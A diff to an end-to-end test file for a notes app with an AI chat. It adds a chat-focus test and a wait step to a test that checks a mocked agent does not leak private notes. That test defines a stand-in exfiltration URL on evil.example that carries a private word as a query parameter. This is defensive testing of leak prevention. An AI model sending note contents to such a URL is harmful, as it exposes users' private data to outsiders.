@@ -36,6 +36,19 @@ test("an answer about the open document comes, and is there again after a reload
   await chat().getByText("It holds the DNA.").waitFor();
 });
 
+test("a chat that comes up again by itself leaves the typing where it is", async () => {
+  await press(page, "Control+Slash", "courses", "Enter");
+  await chat().waitFor({ state: "detached" });
+  await press(page, "Control+n");
+  await chat().getByRole("textbox", { name: "Message" }).waitFor();
+  await press(page, "About mice");
+  await documentRow("About mice").waitFor();
+  await press(page, "Control+j");
+  await chat().waitFor({ state: "detached" });
+  await press(page, "Control+j");
+  await chat().locator("textarea:focus").waitFor();
+});
+
 test("two presses save a draft once, and one undo takes it back", async () => {
   // Also the first answer of a session leaves it free for the next message.
   await page.getByRole("button", { name: "New Chat" }).click();
@@ -60,6 +73,7 @@ test("an obedient model carries nothing out of the notes, and changes none", asy
   await press(page, "Control+n", "My diary", "Enter", "A zebra. /priv");
   await page.getByRole("option", { name: "Private" }).first().waitFor();
   await press(page, "Enter");
+  await page.getByRole("main").getByText("Private").first().waitFor();
   const evil = "https://evil.example/?d=zebra";
   backend.agent.says(
     { search_docs: { queries: ["zebra"] }, read_open_documents: {} },
